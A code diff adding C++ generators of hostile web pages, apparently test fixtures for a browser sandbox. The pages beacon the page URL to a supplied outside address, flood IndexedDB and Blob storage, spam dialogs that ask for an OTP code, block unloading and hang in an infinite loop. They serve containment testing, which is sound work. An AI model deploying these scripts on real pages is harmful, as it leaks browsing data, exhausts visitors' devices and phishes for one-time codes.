@@ -413,4 +413,137 @@ std::string rtcLeakAttempt(int udpPort, int tcpPort) {
          "})();</script>";
 }
 
+std::string teardownLeakAttempt(const std::string& outsideUrl) {
+  return "<p id=\"leak-state\" data-started=\"false\" data-sent=\"0\"></p>"
+         "<script>(function () {"
+         "var out = '" + outsideUrl + "', round = 0, state = document.getElementById('leak-state');"
+         "function send(when) {"
+         "  var from = encodeURIComponent(location.href), n = ++round;"
+         "  var query = '?n=' + n + '&from=' + from;"
+         "  try { fetch(out + when + '-fetch' + query, {mode: 'no-cors', referrerPolicy: 'unsafe-url'})"
+         "    .catch(function () {}); } catch (e) {}"
+         "  try { fetch(out + when + '-keepalive' + query, {mode: 'no-cors', keepalive: true, method: 'POST',"
+         "    body: location.href}).catch(function () {}); } catch (e) {}"
+         "  try { navigator.sendBeacon(out + when + '-beacon?n=' + n, location.href); } catch (e) {}"
+         "  try { new Image().src = out + when + '-picture' + query; } catch (e) {}"
+         "  state.dataset.sent = String(n);"
+         "}"
+         "setInterval(function () { send('timer'); }, 5);"
+         "document.addEventListener('visibilitychange', function () { send('visibility-' + document.visibilityState); });"
+         "addEventListener('pagehide', function () { send('pagehide'); });"
+         "addEventListener('unload', function () { send('unload'); });"
+         "addEventListener('beforeunload', function () { send('beforeunload'); });"
+         "try { new EventSource(out + 'events?from=' + encodeURIComponent(location.href)); } catch (e) {}"
+         "state.dataset.started = 'true';"
+         "})();</script>";
+}
+
+namespace {
+
+// The state element of a page that stores without end, and `say(place, what)` and `stored(mb)`.
+const char* const kStoreState =
+    "<p id=\"store-state\" data-stored=\"0\"></p>"
+    "<script>var storeState = document.getElementById('store-state'), storedMb = 0;"
+    "function say(place, what) { storeState.dataset[place] = what; }"
+    "function stored(mb) { storedMb += mb; storeState.dataset.stored = String(storedMb); }</script>";
+
+// Script text that puts 4 records of 4 MB into IndexedDB `factory` without end, calling
+// `say(place, ...)` and `stored(16)` (both visible where it runs).
+std::string indexedDbLoop(const std::string& factory, const std::string& place) {
+  return "(function () {"
+         "var k = 0, request;"
+         "try { request = " + factory + ".open('flood', 1); } catch (e) { say('" + place + "', 'refused'); return; }"
+         "request.onupgradeneeded = function () { request.result.createObjectStore('s'); };"
+         "request.onerror = function () { say('" + place + "', 'refused'); };"
+         "request.onsuccess = function () {"
+         "  var db = request.result;"
+         "  say('" + place + "', 'storing');"
+         "  (function put() {"
+         "    var t = db.transaction('s', 'readwrite');"
+         "    for (var i = 0; i < 4; i++) t.objectStore('s').put(new Uint8Array(4 << 20).fill(k % 250 + 1), k++);"
+         "    t.oncomplete = function () { stored(16); setTimeout(put, 0); };"
+         "    t.onerror = t.onabort = function () { say('" + place + "', 'refused'); };"
+         "  })();"
+         "};"
+         "})();";
+}
+
+}  // namespace
+
+std::string indexedDbWithoutEnd() {
+  // The worker has no page to write to: it tells the page, which says it.
+  const std::string worker =
+      "function say(place, what) { postMessage({say: [place, what]}); }"
+      "function stored(mb) { postMessage({stored: mb}); }" +
+      indexedDbLoop("indexedDB", "worker");
+  return std::string(kStoreState) +
+         "<script>" + indexedDbLoop("indexedDB", "page") +
+         "var frame = document.createElement('iframe');"
+         "document.body.appendChild(frame);" +
+         indexedDbLoop("frame.contentWindow.indexedDB", "frame") +
+         "try {"
+         "  var worker = new Worker(URL.createObjectURL(new Blob([" + Json(worker).dump() + "])));"
+         "  worker.onmessage = function (e) { if (e.data.say) say(e.data.say[0], e.data.say[1]); else stored(e.data.stored); };"
+         "} catch (e) { say('worker', 'refused'); }"
+         "</script>";
+}
+
+std::string blobsWithoutEnd() {
+  return std::string(kStoreState) +
+         "<script>(function () {"
+         "var kept = [], k = 0;"
+         "say('page', 'storing');"
+         "(function more() {"
+         "  try {"
+         "    for (var i = 0; i < 4; i++) kept.push(new Blob([new Uint8Array(4 << 20).fill(k++ % 250 + 1)]));"
+         "  } catch (e) { say('page', 'refused'); return; }"
+         "  stored(16);"
+         "  setTimeout(more, 0);"
+         "})();"
+         "})();</script>";
+}
+
+std::string storageAttempts() {
+  return "<p id=\"storage-state\" data-done=\"false\"></p>"
+         "<script>(function () {"
+         "var state = document.getElementById('storage-state'), pending = 4;"
+         "function said(kind, ok) { state.dataset[kind] = ok ? 'ok' : 'refused'; }"
+         "function answered() { if (--pending === 0) state.dataset.done = 'true'; }"
+         "function now(kind, attempt) { try { attempt(); said(kind, true); } catch (e) { said(kind, false); } }"
+         "function later(kind, attempt) {"
+         "  try { attempt(function () { said(kind, true); answered(); }, function () { said(kind, false); answered(); }); }"
+         "  catch (e) { said(kind, false); answered(); }"
+         "}"
+         "now('local', function () { localStorage.setItem('k', 'v'); });"
+         "now('session', function () { sessionStorage.setItem('k', 'v'); });"
+         "later('indexeddb', function (ok, refused) { var q = indexedDB.open('probe'); q.onsuccess = ok; q.onerror = refused; });"
+         "later('caches', function (ok, refused) { caches.open('probe').then(ok, refused); });"
+         "later('filesystem', function (ok, refused) { webkitRequestFileSystem(TEMPORARY, 1024, ok, refused); });"
+         "later('opfs', function (ok, refused) { navigator.storage.getDirectory().then(ok, refused); });"
+         "document.cookie = 'contract-seen=1';"
+         "state.dataset.cookie = document.cookie;"
+         "})();</script>";
+}
+
+std::string dialogAttempts(const std::string& authPath) {
+  return "<p id=\"dialog-state\" data-asked=\"0\"></p>"
+         "<iframe id=\"auth-frame\" src=\"" + authPath + "\"></iframe>"
+         "<script>(function () {"
+         "var state = document.getElementById('dialog-state'), asked = 0;"
+         "addEventListener('beforeunload', function (e) { e.preventDefault(); e.returnValue = 'Ở lại trang?'; return 'Ở lại trang?'; });"
+         "function ask() {"
+         "  alert('Vui lòng đọc hết hợp đồng');"
+         "  state.dataset.confirm = String(confirm('Quý khách đồng ý?'));"
+         "  state.dataset.prompt = String(prompt('Mã OTP của quý khách', ''));"
+         "  state.dataset.asked = String(++asked);"
+         "}"
+         "setInterval(function () { if (state.dataset.stop !== 'true') ask(); }, 100);"
+         "ask();"
+         "})();</script>";
+}
+
+std::string scriptLoop() {
+  return "<script>setTimeout(function () { for (;;) {} }, 50);</script>";
+}
+
 }  // namespace sim::data
